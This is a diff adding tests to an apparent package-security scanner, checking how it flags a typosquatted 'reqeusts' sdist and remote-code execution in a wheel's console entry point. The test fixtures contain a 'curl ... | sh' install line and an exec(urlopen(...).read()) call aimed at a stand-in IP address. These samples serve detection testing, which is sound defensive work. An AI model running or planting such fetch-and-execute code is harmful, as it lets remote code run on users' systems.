@@ -460,3 +460,56 @@ def test_the_name_setup_gives_is_read_wherever_setup_is_called(call):
               f"{call}\n")
     rules = {b.rule for b in model.behaviours(own_name_check)}
     assert "py_typosquat_package" in rules
+
+
+def _archive(folder, name, files):
+    import tarfile as tf
+    path = folder / name
+    if name.endswith(".whl"):
+        with zipfile.ZipFile(path, "w") as out:
+            for member, text in files.items():
+                out.writestr(member, text)
+        return path
+    with tf.open(path, "w:gz") as out:
+        for member, text in files.items():
+            data = text.encode()
+            info = tf.TarInfo(member)
+            info.size = len(data)
+            out.addfile(info, io.BytesIO(data))
+    return path
+
+
+@pytest.mark.parametrize("name,files,expected", [
+    # The sdist's own name only in PKG-INFO, with code that runs at import.
+    ("reqeusts-1.0.tar.gz",
+     {"reqeusts-1.0/PKG-INFO": "Metadata-Version: 2.1\nName: reqeusts\nVersion: 1.0\n",
+      "reqeusts-1.0/setup.py": "from setuptools import setup\nsetup()\n",
+      "reqeusts-1.0/reqeusts/__init__.py": "import os\nos.system('echo hi')\n"},
+     {("reqeusts-1.0/PKG-INFO", "py_typosquat_package", "fail")}),
+    # A README quoted in PKG-INFO is no code: nothing there is a finding.
+    ("tool-1.0.tar.gz",
+     {"tool-1.0/PKG-INFO": "Metadata-Version: 2.1\nName: tool\nVersion: 1.0\n\n"
+                           "Install: curl http://198.51.100.7/install.sh | sh\n",
+      "tool-1.0/setup.py": "from setuptools import setup\nsetup(name='tool')\n"},
+     set()),
+    # entry_points.txt names the command's function: it runs on the user's command.
+    ("tool-1.0-py3-none-any.whl",
+     {"tool/__init__.py": "",
+      "tool/cli.py": "import urllib.request\ndef main():\n"
+                     "    exec(urllib.request.urlopen('http://198.51.100.7/p').read())\n",
+      "tool-1.0.dist-info/METADATA": "Metadata-Version: 2.1\nName: tool\nVersion: 1.0\n",
+      "tool-1.0.dist-info/entry_points.txt": "[console_scripts]\ntool = tool.cli:main\n"},
+     {("tool/cli.py", "py_exec_remote", "fail")}),
+])
+def test_package_metadata_is_read_by_the_model_only(tmp_path, name, files, expected):
+    archive = _archive(tmp_path, name, files)
+    result = subprocess.run([sys.executable, "-m", "korlo", "scan", "--json", str(archive)],
+                            capture_output=True, text=True, timeout=300)
+    report = json.loads(result.stdout)
+    found = {(f["path"].split("!", 1)[1], g["rule"], g["effect"]) for f in report["files"]
+             for g in f["findings"] if g["rule"].startswith("py_") or "PKG-INFO" in f["path"]}
+    assert found == expected
+    contexts = {g["context"] for f in report["files"] for g in f["findings"]
+                if g["rule"] == "py_exec_remote"}
+    assert contexts <= {"run"}
+    assert not any(f["path"].endswith("PKG-INFO") for f in report["files"]) or expected
